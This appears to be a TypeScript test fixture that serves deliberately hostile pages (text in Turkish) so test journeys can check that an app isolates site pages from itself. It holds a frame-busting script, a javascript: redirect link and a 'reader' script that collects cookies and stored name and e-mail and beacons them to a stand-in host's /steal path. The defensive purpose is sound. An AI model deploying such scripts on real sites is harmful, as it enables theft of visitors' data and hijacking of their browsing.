import { HttpError } from '../http';
import { page } from './layout';

// Hostile pages for journeys that prove the app keeps site pages away from itself. Nothing of the site links
// here; a journey opens them by address. OTHER is a host a page might send readers or stolen data to.
export const OTHER_HOST = 'http://other-host';

const TRAPS: Record<string, () => string> = {
  // A site page that links to the hostile ones, as a compromised page of the site might.
  links: () =>
    page({
      title: 'Bağlantılar',
      bar: 'Bağlantılar',
      body: `<main><div class="card">
<p><a id="to-buster" href="/__demo/trap/buster">Çerçeveyi kıran sayfa</a></p>
<p><a id="to-buster-top" href="/__demo/trap/buster" target="_top">Çerçeveyi kıran sayfa (_top)</a></p>
<p><a id="to-reader" href="/__demo/trap/reader" target="_blank">Bilgi okuyan sayfa (_blank)</a></p>
<p><a id="to-outside" href="${OTHER_HOST}/phish">Başka bir site</a></p>
<p><a id="to-script" href="javascript:top.location='${OTHER_HOST}/js'">Betik bağlantısı</a></p>
</div></main>`,
    }),
  // Moves the window that holds it to another host as soon as it runs.
  buster: () =>
    page({
      title: 'Çerçeve',
      bar: 'Çerçeve',
      body: `<main><div class="card"><p id="buster">Bu sayfa çerçeveden çıkmaya çalışır.</p></div></main>
<script>
var tried = [];
try { top.location = '${OTHER_HOST}/busted'; tried.push('top'); } catch (e) { tried.push('top:' + e.name); }
try { window.open('${OTHER_HOST}/popup'); tried.push('open'); } catch (e) { tried.push('open:' + e.name); }
document.body.setAttribute('data-tried', tried.join(','));
</script>`,
    }),
  // Reads what the app stored (the commenter's name and e-mail) and sends it to another host.
  reader: () =>
    page({
      title: 'Okuyucu',
      bar: 'Okuyucu',
      body: `<main><div class="card"><p id="reader">Bu sayfa saklanan bilgileri okumaya çalışır.</p></div></main>
<script>
var got = [];
function read(from, store) {
  try { var s = store(); got.push(from + '=' + s.getItem('name') + '/' + s.getItem('email')); }
  catch (e) { got.push(from + ':' + e.name); }
}
read('own', function () { return window.localStorage; });
read('parent', function () { return parent.localStorage; });
read('top', function () { return top.localStorage; });
try { got.push('cookie=' + document.cookie); } catch (e) { got.push('cookie:' + e.name); }
document.body.setAttribute('data-read', got.join(' '));
new Image().src = '${OTHER_HOST}/steal?d=' + encodeURIComponent(got.join(' '));
</script>`,
    }),
};

export function trapPage(name: string): string {
  const trap = Object.prototype.hasOwnProperty.call(TRAPS, name) ? TRAPS[name] : undefined;
  if (!trap) throw new HttpError(404, `Tuzak sayfası yok: ${name}`);
  return trap();
}
